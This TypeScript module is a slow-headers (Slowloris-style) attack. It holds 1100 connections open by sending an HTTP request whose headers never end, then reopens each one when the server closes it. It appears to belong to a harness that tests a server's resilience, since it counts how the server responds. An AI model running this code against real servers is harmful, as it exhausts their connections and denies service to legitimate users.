// The slow headers abuser: many connections whose request headers never end.
import { connect } from "node:net";
import { FROM, count, hostname, port, stopping } from "./abuse-target";

// As many as a machine with 1024 open files would have let one host take.
const SLOW_CONNECTIONS = 1100;
const HEADER_LINE_EVERY_MS = 10_000;

/**
 * Requests whose headers never end: a line every 10 s, 1100 connections at
 * once, each opened again as soon as the server closes it.
 */
export async function slowHeaders(): Promise<void> {
  const one = () =>
    new Promise<void>((resolve) => {
      const opened = performance.now();
      const socket = connect({
        host: hostname,
        port: Number(port),
        localAddress: FROM,
      });
      let answer = "";
      const drip = setInterval(
        () => socket.write("X-Slow: 1\r\n"),
        HEADER_LINE_EVERY_MS,
      );
      const stop = setInterval(() => stopping() && socket.destroy(), 100);
      socket.on("connect", () =>
        socket.write(`GET /index.html HTTP/1.1\r\nHost: ${hostname}\r\n`),
      );
      socket.on("data", (chunk) => (answer += chunk.toString()));
      socket.on("error", () => undefined);
      socket.on("close", () => {
        clearInterval(drip);
        clearInterval(stop);
        const status = /^HTTP\/1\.1 (\d+)/.exec(answer)?.[1];
        count(
          status
            ? `headers ${status}`
            : performance.now() - opened < 100
              ? "closed at once"
              : "cut off",
        );
        resolve();
      });
    });
  await Promise.all(
    Array.from({ length: SLOW_CONNECTIONS }, async () => {
      while (!stopping()) {
        await one();
        // Again at once; the pause only keeps this loop from spinning on its own.
        await new Promise((resolve) => setTimeout(resolve, 10));
      }
    }),
  );
}
